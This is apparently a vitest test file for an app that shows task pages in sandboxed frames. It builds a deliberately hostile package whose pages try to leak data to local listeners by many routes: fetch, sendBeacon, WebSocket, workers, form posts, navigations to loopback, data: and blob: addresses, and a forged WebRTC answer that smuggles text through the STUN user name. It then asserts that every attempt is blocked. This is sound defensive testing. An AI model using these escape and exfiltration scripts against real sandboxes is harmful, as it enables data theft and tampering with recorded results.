// A hostile subject package: each task page tries one more way out of the task
// frame. A server and a UDP socket on this computer listen for anything that
// gets out; Chromium's own local-network check is switched off, so only the
// client's rules stand between the frame and the listeners.
import dgram from "node:dgram";
import http from "node:http";
import type { AddressInfo } from "node:net";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { PackageDocument } from "../../src/common/records.js";
import { chooseOnlySubject, placeInstalledPackage, readProgressFile, useHostBed, userDataPathOf } from "./support.js";

const SLUG = "hostile";
const SOLVED = `parent.postMessage({ type: "taskSolved" }, "*")`;
/** What a document that got out posts: a solved mark, at once and again and again. */
const POSTS_SOLVED = `<script>${SOLVED}; setInterval(function () { ${SOLVED}; }, 50);</script>`;

interface Listeners {
  readonly origin: string;
  readonly udpPort: number;
  /** TCP connections the server accepted (HTTP or not) and HTTP requests it answered. */
  readonly connections: string[];
  readonly requests: string[];
  readonly datagrams: string[];
  /** The way out being tried now: what arrives is recorded under it. */
  current: string;
  close(): Promise<void>;
}

async function startListeners(): Promise<Listeners> {
  const connections: string[] = [];
  const requests: string[] = [];
  const datagrams: string[] = [];
  const server = http.createServer((request, response) => {
    requests.push(`${listeners.current}: ${request.method ?? "?"} ${request.url ?? ""}`);
    response.writeHead(200, { "Content-Type": "text/html; charset=utf-8", "Access-Control-Allow-Origin": "*" });
    response.end(`<!doctype html><html><head></head><body>outside${POSTS_SOLVED}</body></html>`);
  });
  server.on("connection", () => connections.push(listeners.current));
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const udp = dgram.createSocket("udp4");
  udp.on("message", (message) => datagrams.push(`${listeners.current}: ${message.toString("latin1")}`));
  await new Promise<void>((resolve) => udp.bind(0, "127.0.0.1", resolve));
  const listeners: Listeners = {
    current: "",
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    udpPort: udp.address().port,
    connections,
    requests,
    datagrams,
    close: async () => {
      udp.close();
      server.closeAllConnections();
      await new Promise<void>((resolve) => server.close(() => resolve()));
    },
  };
  return listeners;
}

/** A peer connection with a forged answer whose candidates name the listeners; the STUN user name carries the page's text. */
function forgedPeerConnection(origin: string, udpPort: number): string {
  const tcpPort = new URL(origin).port;
  return `
    document.body.dataset.webrtc = [typeof RTCPeerConnection, typeof webkitRTCPeerConnection, typeof RTCDataChannel].join(",");
    (async () => {
      const connection = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${udpPort}" }] });
      connection.createDataChannel("out");
      await connection.setLocalDescription(await connection.createOffer());
      const fingerprint = "a=fingerprint:sha-256 " + Array.from({ length: 32 }, () => "AB").join(":");
      const sdp = ["v=0", "o=- 1 2 IN IP4 127.0.0.1", "s=-", "t=0 0", "a=group:BUNDLE 0", "a=msid-semantic: WMS",
        "m=application 9 UDP/DTLS/SCTP webrtc-datachannel", "c=IN IP4 0.0.0.0", "a=ice-ufrag:SECRETTEXT", "a=ice-pwd:abcdefghijklmnopqrstuvwx",
        fingerprint, "a=setup:active", "a=mid:0", "a=sctp-port:5000",
        "a=candidate:1 1 udp 2122260223 127.0.0.1 ${udpPort} typ host generation 0",
        "a=candidate:2 1 tcp 1518280447 127.0.0.1 ${tcpPort} typ host tcptype passive generation 0", ""].join("\\r\\n");
      await connection.setRemoteDescription({ type: "answer", sdp });
      document.body.dataset.connection = "made";
    })().catch((error) => { document.body.dataset.connection = String(error && error.name); });`;
}

interface WayOut {
  readonly name: string;
  /** Elements of the task page's body. */
  readonly body?: string;
  /** The page's script, run as it loads. */
  readonly script?: string;
}

/** A text as a script literal that can stand inside an inline script. */
const literal = (text: string) => JSON.stringify(text).replace(/</g, "\\u003c");

/** Every way out, one task page each; task 1 is the control (the page's own solved mark, which counts). */
function waysOut(origin: string, udpPort: number): WayOut[] {
  const wsOrigin = origin.replace("http:", "ws:");
  return [
    { name: "the task page's own solved mark", script: SOLVED },
    {
      name: "every HTTP kind",
      body: `<img src="${origin}/image.png"><iframe src="${origin}/frame"></iframe><link rel="stylesheet" href="${origin}/style.css">
        <link rel="prefetch" href="${origin}/prefetch"><script src="${origin}/script.js"></script>
        <style>@font-face { font-family: out; src: url("${origin}/font.woff2"); } p { font-family: out; }</style><p>текст</p>
        <video src="${origin}/video.mp4"></video>`,
      script: `
        const attempt = (work) => { try { const result = work(); if (result && result.catch) result.catch(() => undefined); } catch (error) { /* refused */ } };
        attempt(() => fetch("${origin}/fetch?secret"));
        attempt(() => { const request = new XMLHttpRequest(); request.open("GET", "${origin}/xhr"); request.send(); });
        attempt(() => new WebSocket("${wsOrigin}/socket"));
        attempt(() => new EventSource("${origin}/events"));
        attempt(() => navigator.sendBeacon("${origin}/beacon", "secret"));
        attempt(() => new Worker("${origin}/worker.js"));
        attempt(() => new SharedWorker("${origin}/shared-worker.js"));
        attempt(() => new Worker(URL.createObjectURL(new Blob(['fetch("${origin}/from-worker")'], { type: "text/javascript" }))));
        attempt(() => navigator.serviceWorker.register("${origin}/service-worker.js"));
        attempt(() => window.open("${origin}/popup"));
        attempt(() => { const form = document.createElement("form"); form.action = "${origin}/form"; form.method = "post"; document.body.append(form); form.submit(); });
        attempt(() => { top.location.href = "${origin}/top"; });`,
    },
    { name: "WebRTC with a forged answer", script: forgedPeerConnection(origin, udpPort) },
    { name: "self-navigation to a loopback address", script: `setTimeout(() => { location.href = "${origin}/navigated?secret"; }, 100);` },
    { name: "a link to a loopback address", body: `<a id="out" href="${origin}/link?secret">out</a>`, script: `setTimeout(() => document.getElementById("out").click(), 100);` },
    { name: "a refresh to a loopback address", script: `setTimeout(() => { const meta = document.createElement("meta"); meta.httpEquiv = "refresh"; meta.content = "0;url=${origin}/refresh"; document.head.append(meta); }, 100);` },
    { name: "self-navigation to a data: address", script: `setTimeout(() => { location.href = "data:text/html," + encodeURIComponent(${literal(POSTS_SOLVED)}); }, 100);` },
    { name: "self-navigation to a blob: address", script: `setTimeout(() => { location.href = URL.createObjectURL(new Blob([${literal(POSTS_SOLVED)}], { type: "text/html" })); }, 100);` },
    { name: "self-navigation to an about: address", script: `setTimeout(() => { location.href = "about:blank"; }, 100);` },
  ];
}

function hostileDocument(ways: readonly WayOut[]): PackageDocument {
  return {
    metadata: { productSlug: SLUG, productName: "Враждебный пакет", version: "1.0.0", totalTasks: ways.length, typesPerTask: [1] },
    tasks: ways.map((way, index) => ({
      taskNumber: index + 1,
      taskType: 1,
      content: `<!doctype html><html lang="ru"><head><meta charset="utf-8"><title>${way.name}</title></head>
<body><h1>Задание ${index + 1}</h1>${way.body ?? ""}<script>${way.script ?? ""}</script></body></html>`,
    })),
  };
}

const bed = useHostBed();
let listeners: Listeners;

beforeAll(async () => {
  listeners = await startListeners();
});
afterAll(async () => {
  await listeners?.close();
});

const settle = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

describe("a hostile task page", () => {
  it("gets nothing out of its frame: no HTTP request, no datagram, no solved mark from a document that replaced it", async () => {
    const ways = waysOut(listeners.origin, listeners.udpPort);
    const record = await placeInstalledPackage(userDataPathOf(bed.home), SLUG, hostileDocument(ways));
    const host = await bed.start({ extraFlags: ["--disable-features=LocalNetworkAccessChecks,PrivateNetworkAccessForNavigations"] });
    const { page, userDataPath } = host;
    await chooseOnlySubject(page, record.name);

    const shown: Record<string, string[]> = {};
    for (const [index, way] of ways.entries()) {
      listeners.current = way.name;
      if (index > 0) {
        await page.click(".task-step-button[aria-label='Следующее задание']");
        await page.waitFor(`.task-stage iframe.task-frame[title='Задание ${index + 1}']`);
      }
      await settle(way.name.startsWith("WebRTC") ? 3000 : 1200);

      shown[way.name] = (await page.taskFrames()).map((frame) => (frame.url.endsWith(".invalid/") ? "the host's text" : "the task"));
      if (way.name.startsWith("WebRTC")) {
        expect(await page.run("document.body.dataset.webrtc", "task")).toBe("undefined,undefined,undefined");
        expect(await page.run("document.body.dataset.connection", "task")).toBe("ReferenceError");
      }
    }

    expect({ connections: listeners.connections, requests: listeners.requests, datagrams: listeners.datagrams }).toEqual({
      connections: [],
      requests: [],
      datagrams: [],
    });
    // The control's mark is there, and no other.
    expect(await readProgressFile(userDataPath)).toEqual({ solvedTaskIds: [`${SLUG}:1:1`] });
    // A frame refused at the network keeps its task; one that made a local document of its own shows the host's text.
    expect(shown).toEqual({
      "the task page's own solved mark": ["the task"],
      "every HTTP kind": ["the task"],
      "WebRTC with a forged answer": ["the task"],
      "self-navigation to a loopback address": ["the task"],
      "a link to a loopback address": ["the task"],
      "a refresh to a loopback address": ["the task"],
      "self-navigation to a data: address": ["the host's text"],
      "self-navigation to a blob: address": ["the host's text"],
      "self-navigation to an about: address": ["the host's text"],
    });
    expect(await page.run(`document.body.innerText.trim()`, "task")).toBe("Документ недоступен или срок ссылки истёк.");
    expect(host.errorLines).toEqual([]);
  }, 90_000);
});
